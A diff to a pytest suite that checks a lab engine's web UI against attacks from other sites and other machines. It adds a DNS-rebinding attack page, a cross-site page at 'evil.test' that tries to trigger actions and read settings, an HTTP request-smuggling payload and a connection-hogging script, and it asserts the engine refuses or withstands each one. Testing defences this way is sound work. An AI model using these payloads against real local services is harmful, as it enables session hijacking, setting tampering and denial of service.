@@ -1,12 +1,16 @@
 """A whole engine in a lab namespace serving its web UI on zuvWebUIPort:
 curl checks the answers (archive files, 304, 404, keep-alive, the
 same-origin rule, Basic authentication split at the first ':', the status
-API and the settings script behind it, the development root); headless chromium loads the fixture web UI, which
-shows the engine's state without attaching, then attaches on request,
-long-polls and lists an engine event in its page, detaches, and learns of a
-second attach through its poll."""
+API and the settings script behind it, the development root); headless
+chromium loads the fixture web UI, which shows the engine's state without
+attaching, then attaches on request, long-polls and lists an engine event in
+its page, detaches, and learns of a second attach through its poll; it does
+so from another computer too, at the engine's address. Pages of other sites
+(a DNS-rebinding name pointed at the engine, and a plain page with an image,
+a script tag and a form) are refused and change nothing."""
 
 import os
+import subprocess
 import time
 
 import pytest
@@ -14,7 +18,7 @@ import pytest
 from fakes.ui_client import DatagramUi
 from lab import frames
 from lab.browser import HeadlessChromium
-from lab.scenario import SOURCE_DIR, EngineScenario, fixture_texts
+from lab.scenario import SOURCE_DIR, VENDOR_HOST_NAME, EngineScenario, fixture_texts
 
 TEXTS = fixture_texts()
 STARTED_LINE = f"{TEXTS['ID_ZUVENGINE']}: {TEXTS['ID_STATUS_STARTED']}"
@@ -80,6 +84,35 @@ def curl(sc, url, *options, verbose=False):
     done = sc.eng.run(argv, check=False, text=False)
     raw = done.stdout
     return (raw, done.stderr.decode("latin-1")) if verbose else Answer(raw)
+
+
+# A raw HTTP client inside a namespace: sends the bytes, reads until the
+# server closes or `wait` seconds pass, and prints how long it read and what
+# came back.
+RAW_CLIENT = r"""
+import socket, sys, time
+request = sys.stdin.buffer.read()
+s = socket.create_connection((sys.argv[1], int(sys.argv[2])), timeout=5)
+s.sendall(request)
+start, data = time.monotonic(), b""
+s.settimeout(float(sys.argv[3]))
+try:
+    while True:
+        chunk = s.recv(65536)
+        if not chunk:
+            break
+        data += chunk
+except socket.timeout:
+    pass
+sys.stdout.buffer.write(b"%.3f\n" % (time.monotonic() - start) + data)
+"""
+
+
+def raw(ns, request, address="127.0.0.1", wait=10):
+    """(seconds until the server closed, or `wait`; the bytes received)."""
+    done = ns.run(["/usr/bin/python3", "-c", RAW_CLIENT, address, "34522", str(wait)], input=request, text=False)
+    took, _, data = done.stdout.partition(b"\n")
+    return float(took), data
 
 
 @pytest.fixture
@@ -233,4 +266,208 @@ def test_browser_page_watches_then_attaches_and_receives_an_event(scenario, tmp_
         curl(scenario, WEB + "/connector/poll?sessionid=4", "--max-time", "1")
         assert browser.wait_for(text_of("status"), lambda v: v != "attached") == \
             "another UI took the engine over (poll answered 404)"
+    stop(eng)
+
+
+# ---- pages of other sites ----------------------------------------------------
+
+# The browser's own rule against public pages reaching local addresses
+# (chromium's local network access checks) is turned off in the tests below:
+# other browsers, and older ones, have no such rule, so what is shown here is
+# the engine's own refusal. Each test also checks that the engine answered
+# the requests itself (status 403 seen by the browser), not the browser
+# that stopped them.
+NO_LOCAL_NETWORK_RULE = ["--disable-features=LocalNetworkAccessChecks"]
+
+REBIND = "http://rebind.test:34522"
+EVIL = "http://evil.test:8080"
+
+# The script of a page whose site name now points at the engine: every
+# request is same-origin for the browser. It tries what the attack did.
+REBINDING_PAGE = """<!DOCTYPE html><html><head><title>rebinding</title></head><body><script>
+var results = {};
+function req(name, method, path, body) {
+  return new Promise(function (done) {
+    var x = new XMLHttpRequest();
+    x.open(method, path, true);
+    x.onload = function () { results[name] = x.status + " " + x.responseText; done(); };
+    x.onerror = function () { results[name] = "error"; done(); };
+    if (body !== null) x.setRequestHeader("Content-Type", "application/x-www-form-urlencoded");
+    x.send(body);
+  });
+}
+async function attack() {
+  await req("attach", "POST", "/connector/attach", "");
+  var session = results.attach.split(" ")[1] || "0";
+  await req("db", "POST", "/connector/command",
+            "sessionid=" + session + "&command=" + encodeURIComponent("ZUV_CLIENT_DB\\tSELECT 1"));
+  await req("url", "POST", "/connector/command",
+            "sessionid=" + session + "&command=" + encodeURIComponent("ZUV_CLIENT_GET_URL\\tevil.test\\t/x"));
+  await req("poll", "GET", "/connector/poll?sessionid=" + session, null);
+  await req("getconfig", "GET", "/connector/getconfig", null);
+  await req("setvector", "GET", "/api/v1/setvector?vector=X", null);
+  await req("detach", "GET", "/connector/detach", null);
+  await req("saveconfig", "POST", "/connector/saveconfig", "zuvProxyServer=198.18.66.66&zuvProxyPort=8080");
+  window.attackDone = true;
+}
+attack();
+</script></body></html>"""
+
+# A plain page of another site: an image, a script tag and a form aimed at
+# the engine (no script of its own can read the answers).
+CROSS_SITE_PAGE = f"""<!DOCTYPE html><html><head><title>cross-site</title></head><body>
+<img id="vector" src="{WEB}/api/v1/setvector?vector=X">
+<img id="attach" src="{WEB}/connector/attach">
+<img id="detach" src="{WEB}/connector/detach">
+<script src="{WEB}/connector/getconfig"></script>
+<script>window.stolen = typeof engine_settings === "undefined" ? null : engine_settings;</script>
+<form id="save" method="POST" action="{WEB}/connector/saveconfig">
+<input name="zuvProxyServer" value="198.18.66.66"><input name="zuvProxyPort" value="8080"></form>
+</body></html>"""
+
+
+def open_web_ui(browser, url=WEB + "/"):
+    """The user's own web UI, attached (session 2) and polling."""
+    browser.navigate(url)
+    assert browser.wait_for(text_of("updated"), lambda v: (v or "").startswith("updated ")), "no status"
+    browser.evaluate("document.getElementById('attach').click()")
+    assert browser.wait_for(text_of("status"), lambda v: v not in ("not attached", "attaching")) == "attached"
+    assert browser.evaluate(text_of("session")) == "2"
+
+
+def assert_user_page_still_drives_the_engine(browser):
+    """The user's page kept its session: it still polls, and a command it
+    sends is answered on its poll."""
+    time.sleep(1)
+    assert browser.evaluate(text_of("status")) == "attached"
+    assert browser.evaluate(text_of("session")) == "2"
+    events = "Array.from(document.querySelectorAll('#events li[data-line]')).map(e => e.dataset.line)"
+    before = len(browser.evaluate(events))
+    browser.evaluate("zuvCommand(['ZUV_CLIENT_GETSTATE'])")
+    got = browser.wait_for(events, lambda v: len(v) > before and any(e.startswith("ZUV_CLIENT_") for e in v))
+    assert browser.evaluate(text_of("status")) == "attached", got
+
+
+def test_a_rebinding_site_reaches_nothing(scenario, tmp_path):
+    scenario.eng.set_hosts({VENDOR_HOST_NAME: "127.0.0.1", "rebind.test": "127.0.0.1"})
+    eng = start(scenario, ["zuvUsername=bob"])
+    config = os.path.join(scenario.config_dir, "zuvUserConfig.txt")
+    with open(config, "rb") as f:
+        before = f.read()
+    with HeadlessChromium(scenario.eng, tmp_path) as user, \
+            HeadlessChromium(scenario.eng, tmp_path, NO_LOCAL_NETWORK_RULE) as browser:
+        open_web_ui(user)
+        # The rebinding name opened as a page: the engine's web UI is not
+        # served under it; the answer tells the user what to open.
+        browser.navigate(REBIND + "/")
+        text = browser.wait_for("document.body && document.body.textContent")
+        assert text == "403 Forbidden: open the engine at its address, such as http://127.0.0.1:34522/"
+
+        # The site's own page, first served by its own server, then
+        # talking to the engine under the same name.
+        browser.navigate_served(REBIND + "/attack.htm", REBINDING_PAGE)
+        browser.wait_for("window.attackDone === true")
+        results = browser.evaluate("results")
+        refusal = "403 403 Forbidden: open the engine at its address, such as http://127.0.0.1:34522/"
+        assert results == {name: refusal for name in
+                           ("attach", "db", "url", "poll", "getconfig", "setvector", "detach", "saveconfig")}
+        answered, _ = browser.responses()
+        assert answered[REBIND + "/connector/attach"] == 403
+        assert_user_page_still_drives_the_engine(user)
+    with open(config, "rb") as f:
+        assert f.read() == before
+    assert curl(scenario, WEB + "/api/v1/isalive").body == b"OK\n"
+    stop(eng)
+
+
+def test_a_page_of_another_site_is_refused(scenario, tmp_path):
+    eng = start(scenario, ["zuvUsername=bob"])
+    config = os.path.join(scenario.config_dir, "zuvUserConfig.txt")
+    with open(config, "rb") as f:
+        before = f.read()
+    with HeadlessChromium(scenario.eng, tmp_path) as user, \
+            HeadlessChromium(scenario.eng, tmp_path, NO_LOCAL_NETWORK_RULE) as browser:
+        open_web_ui(user)
+        browser.navigate_served(EVIL + "/", CROSS_SITE_PAGE)
+        browser.wait_for("Array.from(document.images).every(i => i.complete)")
+        # The script tag got no settings object.
+        assert browser.evaluate("window.stolen") is None
+        browser.evaluate("document.getElementById('save').submit()")
+        browser.wait_for("location.href", lambda v: v.startswith(WEB))
+        answered, failed = browser.responses()
+        for path in ("/api/v1/setvector?vector=X", "/connector/attach", "/connector/detach",
+                     "/connector/getconfig", "/connector/saveconfig"):
+            assert answered.get(WEB + path) == 403, (path, answered, failed)
+        assert_user_page_still_drives_the_engine(user)
+    with open(config, "rb") as f:
+        assert f.read() == before
+    assert curl(scenario, WEB + "/api/v1/isalive").body == b"OK\n"
+    stop(eng)
+
+
+def test_the_web_ui_from_another_computer(scenario, tmp_path):
+    # The engine's address on its link, opened by a browser on the console
+    # side: a numeric address names the engine.
+    eng = start(scenario)
+    with HeadlessChromium(scenario.con, tmp_path) as browser:
+        open_web_ui(browser, "http://198.18.0.1:34522/")
+        assert_user_page_still_drives_the_engine(browser)
+    stop(eng)
+
+
+def test_raw_clients(scenario):
+    eng = start(scenario)
+    # A client that asks to close reads to the end of the stream: the answer
+    # ends the connection at once.
+    took, data = raw(scenario.eng, b"GET /client.htm HTTP/1.1\r\nHost: 127.0.0.1\r\nConnection: close\r\n\r\n")
+    assert took < 2 and data.endswith(source("client.htm"))
+    assert b"\r\nConnection: close\r\n" in data
+    http10 = curl(scenario, WEB + "/nothing", "--http1.0")
+    assert http10.status == 404 and http10.header("Connection") == "close"
+
+    # A lower-case length carries its body; the body is no second request.
+    smuggled = b"GET /connector/attach HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n"
+    took, data = raw(scenario.eng, b"POST /nothing HTTP/1.1\r\nHost: 127.0.0.1\r\ncontent-length: %d\r\n\r\n"
+                     % len(smuggled) + smuggled, wait=1)
+    assert data.count(b"HTTP/1.1 ") == 1 and data.startswith(b"HTTP/1.1 404 ")
+    assert curl(scenario, WEB + "/connector/attach", "-X", "POST").body == b"2"
+    stop(eng)
+
+
+# Another computer of the network opens 64 connections and sends the start
+# of a request head on each; it prints how many the engine kept open, then
+# holds them until its input ends.
+HOG = r"""
+import socket, sys, time
+conns = []
+for i in range(64):
+    s = socket.create_connection(("198.18.0.1", 34522), timeout=5)
+    s.sendall(b"GET / HTTP/1.1\r\nX-Slow: 1\r\n")
+    conns.append(s)
+time.sleep(1)
+kept = 0
+for s in conns:
+    s.setblocking(False)
+    try:
+        kept += s.recv(1, socket.MSG_PEEK) != b""
+    except BlockingIOError:
+        kept += 1
+    except OSError:
+        pass
+print(kept, flush=True)
+sys.stdin.read()
+"""
+
+
+def test_one_computer_cannot_keep_the_user_out(scenario):
+    eng = start(scenario)
+    hog = scenario.con.popen(["/usr/bin/python3", "-c", HOG], stdin=subprocess.PIPE, stdout=subprocess.PIPE)
+    try:
+        assert hog.stdout.readline().strip() == b"16"
+        # The user's own browser still gets in.
+        assert curl(scenario, WEB + "/api/v1/isalive").body == b"OK\n"
+        assert curl(scenario, WEB + "/connector/attach", "-X", "POST").status == 200
+    finally:
+        hog.stdin.close()
+        hog.wait(timeout=10)
     stop(eng)
